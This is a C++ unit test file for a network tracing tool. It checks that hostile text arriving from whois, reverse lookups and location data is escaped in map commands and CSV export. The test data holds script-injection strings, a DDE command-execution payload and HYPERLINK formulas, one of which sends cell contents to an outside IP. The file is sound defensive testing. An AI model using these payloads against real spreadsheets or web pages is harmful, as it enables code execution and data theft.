// Text from the network (a city from the location database, a host name
// from a reverse lookup, an owner from a whois answer) carrying quotes,
// backslashes, markup, line breaks, commas and formula prefixes: it reaches
// the map command and the CSV file as a value, never as code or structure.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "csv_export.h"
#include "fuzz/text_oracles.h"
#include "map_command.h"
#include "owner.h"
#include "whois_text.h"

namespace {

// UTF-8, as the network delivers them.
const char* const hostile_texts[] = {
    "O'Brien \"the\" \\ back\\slash\\",
    "</script><script>window.pathfinch_injected = 1;</script>",
    "<img src=x onerror=\"window.pathfinch_injected = 1\">",
    "line\r\nbreak\nand\rmore",
    "comma, \"quoted, too\"",
    "'); window.pathfinch_injected = 1; ('",
    "\\'); window.pathfinch_injected = 1; //",
    "=HYPERLINK(\"http://198.51.100.9/\",\"x\")",
    "+cmd|' /C calc'!A0",
    "-2+3",
    "@SUM(A1:A9)",
    "\t=1+1",
    "\r\n=1+1",
    "sep\xE2\x80\xA8" "arated\xE2\x80\xA9",
};

std::string utf8(const wxString& text)
{
    const wxScopedCharBuffer bytes = text.utf8_str();
    return std::string(bytes.data(), bytes.length());
}

hop_record record_with(const wxString& text)
{
    hop_record r;
    r.hop = 4;
    r.ttl = 4;
    r.kind = 1;
    r.address = "198.51.100.4";
    r.host_name = text;
    r.location = {"DE", text, 50.9375f, 6.9603f};
    r.owner = text;
    r.rtt_ms = 12.5;
    return r;
}

}  // namespace

TEST(hostile_text, map_command_carries_it_as_a_value)
{
    for (const char* raw : hostile_texts) {
        const hop_record r = record_with(wxString::FromUTF8(raw));
        const std::vector<wxString> values = oracle::plot_values(plot_command(r));
        ASSERT_EQ(values.size(), 6u) << raw << "\n" << plot_command(r).utf8_string();
        EXPECT_EQ(values[0], "198.51.100.4") << raw;
        EXPECT_EQ(values[1], "5") << raw;
        EXPECT_EQ(values[3], r.location.city) << raw;
    }
}

TEST(hostile_text, csv_keeps_seven_fields_and_no_formula)
{
    for (const char* raw : hostile_texts) {
        const hop_record r = record_with(wxString::FromUTF8(raw));
        const std::string text = csv_text(&r, 1);
        std::vector<oracle::csv_row> rows;
        ASSERT_TRUE(oracle::parse_csv(text, rows)) << raw << "\n" << text;
        ASSERT_EQ(rows.size(), 2u) << raw;
        ASSERT_EQ(rows[0].size(), 7u) << raw;
        EXPECT_EQ(rows[0][0], "4");
        EXPECT_EQ(rows[0][1], "198.51.100.4");
        EXPECT_EQ(rows[0][6], "12.50");
        const std::string value = oracle::formula_cell(raw) ? std::string("'") + raw : raw;
        for (int field : {2, 4, 5}) {
            EXPECT_EQ(rows[0][field], value) << raw;
            EXPECT_FALSE(oracle::formula_cell(rows[0][field])) << raw;
        }
    }
}

// The exact bytes: a formula-like value is quoted with an apostrophe in
// front (it then reads as text), quotes inside are doubled; the prefix
// characters elsewhere in a value change nothing.
TEST(hostile_text, formula_prefixes_as_bytes)
{
    const struct {
        const char* value;
        const char* field;
    } cases[] = {
        {"=1+1", "\"'=1+1\""},
        {"+41 44 000 00 00", "\"'+41 44 000 00 00\""},
        {"-", "\"'-\""},
        {"@host", "\"'@host\""},
        {"\tx", "\"'\tx\""},
        {"\rx", "\"'\rx\""},
        {"=A1,\"B\"", "\"'=A1,\"\"B\"\"\""},
        {"a=b", "a=b"},
        {"x-1", "x-1"},
        {" =1", " =1"},
    };
    for (const auto& c : cases) EXPECT_EQ(csv_field(wxString::FromUTF8(c.value)), c.field) << c.value;
}

// The whole way from a whois answer: the owner a hostile registry entry
// names is one CSV field that a spreadsheet shows as text.
TEST(hostile_text, owner_from_whois_answer_into_csv)
{
    const std::string answer =
        "% This is the RIPE Database query service.\r\n"
        "% whois.ripe.net\r\n"
        "\r\n"
        "inetnum:        198.51.100.0 - 198.51.100.255\r\n"
        "netname:        =HYPERLINK(\"http://198.51.100.9/?\"&A1,\"Click\")\r\n"
        "descr:          </script>\r\n";
    hop_record r = record_with("");
    r.owner = lookup_owner(wide_from_network_text(answer));
    // The owner is the last ":"-separated piece of its line.
    EXPECT_EQ(r.owner, "//198.51.100.9/?\"&A1,\"Click\")");
    r.owner = lookup_owner(wide_from_network_text(
        "% whois.ripe.net\nnetname: =HYPERLINK(\"x\";\"y\")\n"));
    EXPECT_EQ(utf8(r.owner), "=HYPERLINK(\"x\";\"y\")");
    EXPECT_EQ(csv_field(r.owner), "\"'=HYPERLINK(\"\"x\"\";\"\"y\"\")\"");
}
